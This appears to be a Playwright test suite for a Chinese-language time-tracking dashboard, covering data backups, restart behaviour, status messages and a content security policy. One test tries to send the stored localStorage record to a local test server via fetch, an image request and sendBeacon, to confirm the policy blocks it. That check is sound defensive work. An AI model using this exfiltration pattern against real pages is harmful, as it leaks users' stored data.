// Nothing counted is lost in the real page: a stored text that loading could
// not use is backed up before the first click replaces it, empty settings
// keep a full history, a logged-in record is the one loaded after a restart,
// the host's reports reach the status line, and the page talks to its own
// origin only.
const http = require('http');
const { test, expect } = require('./fixtures');
const { GUEST_KEY, userKey, record, state, seed, clockAt, stored, collectDialogs, collectErrors, card } = require('./seed');

const BACKUP_PREFIX = 'dayloom_v16_backup_';

// Three hundred days of counted work before 2025-03-07.
function longHistory() {
  const history = {};
  for (let i = 1; i <= 300; i++) {
    const key = new Date(Date.UTC(2025, 2, 7 - i)).toISOString().slice(0, 10);
    history[key] = { notes: '第' + i + '天', tasks: { focus_work: state({ completed: true, elapsedSeconds: 3600 + i }) } };
  }
  return history;
}

async function seedText(context, key, text) {
  await context.addInitScript(({ key, text }) => {
    if (location.protocol !== 'http:' || sessionStorage.getItem('__seeded__' + key)) return;
    localStorage.setItem(key, text);
    sessionStorage.setItem('__seeded__' + key, '1');
  }, { key, text });
}

async function backups(page) {
  return page.evaluate((prefix) => Object.keys(localStorage).filter((k) => k.startsWith(prefix)).sort()
    .map((k) => [k, localStorage.getItem(k)]), BACKUP_PREFIX);
}

test('a record cut by one character is backed up before the first click replaces it', async ({ page, context }) => {
  const errors = collectErrors(page);
  const text = JSON.stringify(record({ history: longHistory() })).slice(0, -1);
  await seedText(context, GUEST_KEY, text);
  await clockAt(page, '2025-03-07T12:00:00Z');
  await page.goto('/dashboard.html');
  await expect(page.locator('#task-list > div')).toHaveCount(4);
  expect(await backups(page)).toEqual([]);

  await card(page, '深度工作').getByRole('button', { name: '现在做' }).click();
  await expect(page.locator('#sync-status')).toHaveText('本地离线保存');
  expect(await backups(page)).toEqual([[BACKUP_PREFIX + '2025-03-07T12:00:00.000Z_' + GUEST_KEY, text]]);
  expect((await stored(page)).history['2025-03-07'].tasks.focus_work.status).toBe('running');

  // The backup parses back into the whole history once its last character is restored.
  const kept = JSON.parse((await backups(page))[0][1] + '}');
  expect(Object.keys(kept.history)).toHaveLength(300);
  await page.clock.runFor(2000);
  expect(await backups(page)).toHaveLength(1);
  expect(errors).toEqual([]);
});

test('settings: null beside a history keeps the history and shows its streak', async ({ page, context }) => {
  await seedText(context, GUEST_KEY, JSON.stringify({ settings: null, history: longHistory() }));
  await clockAt(page, '2025-03-07T12:00:00Z');
  await page.goto('/dashboard.html');
  await expect(card(page, '深度工作').locator('.badge-streak')).toHaveText('🔥 300天');
  await card(page, '阅读学习').getByRole('button', { name: '现在做' }).click();
  const saved = await stored(page);
  expect(Object.keys(saved.history)).toHaveLength(301);
  expect(saved.history['2025-03-06'].tasks.focus_work).toEqual(state({ completed: true, elapsedSeconds: 3601 }));
  expect(saved.settings.role).toBe('general');
});

test('a restart of a logged-in record shows the time counted under the account', async ({ page, context }) => {
  const guest = record({ history: { '2025-03-06': { notes: '访客的一天', tasks: {} } } });
  await seed(context, guest);
  await page.route('**/api/auth/login', (r) => r.fulfill({ status: 200, contentType: 'application/json', body: '{}' }));
  await page.route('**/api/data', (r) => r.fulfill({ status: 404, contentType: 'application/json', body: '{}' }));
  const dialogs = collectDialogs(page);
  await clockAt(page, '2025-03-07T09:30:00Z');
  await page.goto('/dashboard.html');

  await page.getByRole('button', { name: '设置' }).click();
  await page.locator('#cfg-username').fill('alice');
  await page.locator('#cfg-password').fill('secret');
  await page.getByRole('button', { name: '绑定并云端同步' }).click();
  await expect.poll(() => dialogs.length).toBe(1);
  await page.getByRole('button', { name: '取消' }).click();
  await card(page, '深度工作').getByRole('button', { name: '现在做' }).click();
  await page.clock.runFor(110000);
  await expect(card(page, '深度工作').locator('.font-mono')).toHaveText('1m 50s');

  await page.reload();
  await expect(card(page, '深度工作').locator('.font-mono')).toHaveText('1m 50s');
  await page.clock.runFor(1000);
  expect((await stored(page, userKey('alice'))).history['2025-03-07'].tasks.focus_work.elapsedSeconds).toBe(111);
  expect(await stored(page, GUEST_KEY)).toEqual(guest);
  await expect(page.locator('#sync-status')).toHaveText('已云端同步');
});

test('the host\'s reports reach the status line and the alert', async ({ page }) => {
  const dialogs = collectDialogs(page);
  await clockAt(page, '2025-03-07T12:00:00Z');
  await page.goto('/dashboard.html');
  const report = (detail) => page.evaluate((d) => window.dispatchEvent(new CustomEvent('orvalen-host', { detail: d })), detail);
  await card(page, '深度工作').getByRole('button', { name: '现在做' }).click();

  await report({ disk: 'full', held: false });
  await expect(page.locator('#sync-status')).toHaveText('本地保存失败：存储空间已满');
  await page.clock.runFor(2000);
  await expect(page.locator('#sync-status')).toHaveText('本地保存失败：存储空间已满');
  await report({ disk: 'ok', held: false });
  await expect(page.locator('#sync-status')).toHaveText('本地离线保存');

  await report({ damaged: { kept: '/data/localstorage-damaged-2025-03-07-120000.sqlite', restored: 'copy' } });
  await expect.poll(() => dialogs.length).toBe(1);
  expect(dialogs[0]).toBe('本地数据文件已损坏，已从最近的启动副本恢复记录。\n原文件没有删除，已改名保留在：\n/data/\nlocalstorage-damaged-2025-03-07-120000.sqlite');
  await expect(page.locator('#sync-status')).toHaveText('本地数据文件已损坏，记录已恢复');
});

test.describe('own origin only', () => {
  let server;
  let received;
  const port = 18430;

  test.beforeAll(async () => {
    received = [];
    server = http.createServer((req, res) => { received.push(req.method + ' ' + req.url); res.end('ok'); });
    await new Promise((resolve) => server.listen(port, '127.0.0.1', resolve));
  });
  test.afterAll(async () => { await new Promise((resolve) => server.close(resolve)); });

  test('a script cannot send the record to another address; the page still works', async ({ page }) => {
    const errors = collectErrors(page);
    await page.goto('/dashboard.html');
    const csp = (await page.request.get('/dashboard.html')).headers()['content-security-policy'];
    expect(csp).toContain("connect-src 'self'");
    const violations = await page.evaluate(async (target) => {
      const seen = [];
      document.addEventListener('securitypolicyviolation', (e) => seen.push(e.effectiveDirective));
      const text = localStorage.getItem('dayloom_v16_guest_data') || JSON.stringify(db);
      await fetch(target + '/post', { method: 'POST', body: text, mode: 'no-cors' }).catch(() => {});
      await new Promise((resolve) => { const img = new Image(); img.onload = img.onerror = resolve; img.src = target + '/img?d=1'; });
      navigator.sendBeacon(target + '/beacon', text);
      await new Promise((resolve) => setTimeout(resolve, 500));
      return seen.sort();
    }, `http://127.0.0.1:${port}`);
    expect(violations).toEqual(['connect-src', 'connect-src', 'img-src']);
    expect(received).toEqual([]);

    // Inline handlers and same-origin requests still work.
    await page.getByRole('button', { name: '检视' }).click();
    await expect(page.locator('#review-modal')).not.toHaveClass(/\bhidden\b/);
    expect(await page.evaluate(async () => (await apiCall('GET', '/api/auth/status')).status)).toBe(500);
    expect(errors).toEqual([]);
  });
});
